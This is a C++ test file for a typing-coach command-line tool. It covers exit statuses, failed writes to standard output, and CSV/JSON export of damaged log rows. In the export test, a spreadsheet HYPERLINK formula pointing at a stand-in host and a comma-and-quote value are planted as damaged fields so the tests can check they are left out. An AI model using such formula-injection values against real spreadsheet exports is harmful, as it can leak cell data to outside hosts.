// The coach's exit statuses as scripts see them: 0 for help and the version, 2 for any usage
// error, whichever kind the command-line parser found.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "tests/coach/coach_support.hpp"
#include "tests/support/logged_rows.hpp"

namespace {

using coach_test::finished;
using coach_test::run_coach;
using coach_test::zone_guard;
using kqtest::block_row;

// One command line and the exit status it must give.
struct status_case {
    std::vector<std::string> args;
    int status;
};

TEST(coach_command_line, help_and_version_end_well_and_usage_errors_end_with_two) {
    const std::vector<status_case> rows = {
        {{"--help"}, 0},
        {{"--version"}, 0},
        {{"import", "--help"}, 0},
        {{"--no-such-option"}, 2},
        {{"no-such-subcommand", "x"}, 2},
        {{"import"}, 2},                          // its file is required
        {{"import", "-", "--wrap", "many"}, 2},   // not a number
    };
    for (const status_case& row : rows) {
        // The words joined with spaces, shown by SCOPED_TRACE so that a failure names the command
        // line it belongs to.
        std::string shown;
        for (const std::string& arg : row.args) shown += arg + " ";
        SCOPED_TRACE(shown);
        // The home folder does not exist, so help, the version and usage errors must all be
        // settled without an installation to read.
        const finished run = run_coach(row.args, "/nonexistent");
        EXPECT_EQ(run.status, row.status) << run.err;
        // Usage errors must also say something on standard error; the wording is left open here
        // because the parser finds them in different ways.
        if (row.status == 2) {
            EXPECT_NE(run.err, "");
        }
    }
}

}  // namespace

namespace {

// The coach with standard output on a device that is always full, or closed when output is
// empty, and what it says on standard error.
finished run_onto_full_device(const std::vector<std::string>& args, const std::string& dir,
                              const char* output = "/dev/full") {
    // The arguments are copied because --dir is added to them. It names the installation directly,
    // which is why the home folder passed below may be one that does not exist.
    std::vector<std::string> words = args;
    words.insert(words.end(), {"--dir", dir});
    coach_test::coach_run how;
    // A null output asks for a closed descriptor, which fails differently from a full device: the
    // first gives Bad file descriptor, the second No space left on device.
    if (output) how.output_file = output;
    else how.output_closed = true;
    return run_coach(words, "/nonexistent", how);
}

TEST(coach_command_line, output_that_cannot_be_written_is_a_failure_of_one_line) {
    const kqtest::installation home(coach_test::bare_image());
    // One sound row, so that the commands reading the log have a block to report on and nothing
    // damaged to mention.
    coach_test::write_log(home, {block_row("2026-12-22T10:00:00+00:00").lesson("3").seconds(30).keys("a:5:1:s*1")});
    // Help and the version are in the list too: their text can be lost like any other, and then
    // the status must be 1 instead of the usual 0.
    const std::vector<std::vector<std::string>> commands = {
        {"progress"}, {"keys"}, {"export", "--format", "csv"}, {"export", "--format", "json"},
        {"drill", "--seed", "1"}, {"--help"}, {"--version"}, {"import", "--help"}};
    for (const auto& args : commands) {
        const finished got = run_onto_full_device(args, home.dir());
        EXPECT_EQ(got.status, 1) << args[0] << ": " << got.err;
        const std::string tail = "keyquill-coach: cannot write to standard output: No space left on device\n";
        // Only the end of standard error is compared, since a command may have said something
        // before its output failed. The size is tested first because the subtraction would wrap
        // round on a shorter message.
        EXPECT_TRUE(got.err.size() >= tail.size() && got.err.compare(got.err.size() - tail.size(), tail.size(), tail) == 0)
            << args[0] << ": " << got.err;
        // A failed write must not be reported as damage in the log.
        EXPECT_EQ(got.err.find("damaged"), std::string::npos) << args[0];
    }
}

// With descriptor 1 closed, the next file a process opens is given that number, and words printed
// to standard output would then go into that file. The test writes a drill in this state and looks
// for such words in it.
TEST(coach_command_line, a_closed_standard_output_is_a_failure_and_nothing_printed_lands_in_a_file) {
    const kqtest::installation home(coach_test::bare_image());
    coach_test::write_log(home, {block_row("2026-12-22T10:00:00+00:00").lesson("3").seconds(30).keys("a:5:1:s*1")});
    const finished got = run_onto_full_device({"drill", "--seed", "1", "--keys-list", "a", "--write"}, home.dir(), nullptr);
    EXPECT_EQ(got.status, 1) << got.err;
    EXPECT_EQ(got.err, "keyquill-coach: cannot write to standard output: Bad file descriptor\n");
    // The drill was written, and only the drill: the words meant for the terminal went nowhere.
    const std::string text = kqtest::read_file(home.dir() + "/my_own.txt");
    EXPECT_EQ(text.find("Practise it with"), std::string::npos) << text;
    // The same drill without --write goes to standard output, so a second run with the same seed
    // and keys supplies the exact text the file must hold.
    EXPECT_EQ(text, run_coach({"drill", "--seed", "1", "--keys-list", "a", "--dir", home.dir()}, "/nonexistent").out);
}

}  // namespace

namespace {

TEST(coach_export, damaged_keys_are_left_out_of_the_rows_and_counted_and_no_block_is_lost) {
    const kqtest::installation home(coach_test::bare_image());
    // The dates in the history records carry no zone, so the zone is fixed for them to come out as
    // +00:00 whatever the machine is set to.
    const zone_guard utc("UTC0");
    // The 21st's row a full disk refused: only its history record is left.
    coach_test::write_history(home, "ADA\n\n" + coach_test::framed_record("Mon Dec 21 10:00:00 2026", 1, "30secs", "20.000", "90.00", "90.00", "18.00") +
                 coach_test::framed_record("Tue Dec 22 10:00:00 2026", 1, "30secs", "30.000", "90.00", "135.00", "27.00"));
    const auto row = [](const std::string& time) { return block_row(time).lesson("3").seconds(30).text(); };
    // Field 12 is replaced in two rows, once by a spreadsheet formula and once by quotes and
    // commas that would break a CSV row. Both rows stay in the export with empty keys; only the
    // line that is no row at all is skipped.
    coach_test::write_log(home, {kqtest::with_field(row("2026-12-20T10:00:00+00:00"), 12, "=HYPERLINK(\"http://x\"&A1,\"click\")"),
              kqtest::with_field(row("2026-12-22T10:00:00+00:00"), 12, "a\",evil,\""), "not a row",
              row("2026-12-23T10:00:00+00:00")});
    // The message counts the two kinds of damage apart: 1 row skipped, and 2 exported without
    // their keys.
    const finished csv = run_coach({"export", "--format", "csv", "--dir", home.dir()}, "/nonexistent");
    EXPECT_EQ(csv.status, 0);
    EXPECT_EQ(csv.err,
              "keyquill-coach: skipped as damaged: 1 log row, 0 history records; exported without their damaged keys: 2 "
              "log rows\n");
    // The header line is cut off and the rest compared whole. The rows come in time order, with
    // the history record of the 21st between log rows. The 22nd is in both the log and the history
    // but appears once, from the log, so damaged keys do not make the history record count as a
    // second block.
    EXPECT_EQ(csv.out.substr(csv.out.find('\n') + 1),
              "2026-12-20T10:00:00+00:00,3,standard,4,1,0,0,30,0.400,2.00,0.40,100.00,,log\n"
              "2026-12-21T10:00:00+00:00,,,,50,1,,30,20.000,90.00,18.00,90.00,,history\n"
              "2026-12-22T10:00:00+00:00,3,standard,4,1,0,0,30,0.400,2.00,0.40,100.00,,log\n"
              "2026-12-23T10:00:00+00:00,3,standard,4,1,0,0,30,0.400,2.00,0.40,100.00,\"a:1:0\",log\n");
    const finished json = run_coach({"export", "--format", "json", "--dir", home.dir()}, "/nonexistent");
    EXPECT_EQ(json.status, 0);
    EXPECT_EQ(json.err, csv.err);
    // Keys left out are null in JSON, where the CSV has an empty field.
    EXPECT_NE(json.out.find("\"source\":\"log\",\"keys\":null}"), std::string::npos) << json.out;
}

}  // namespace
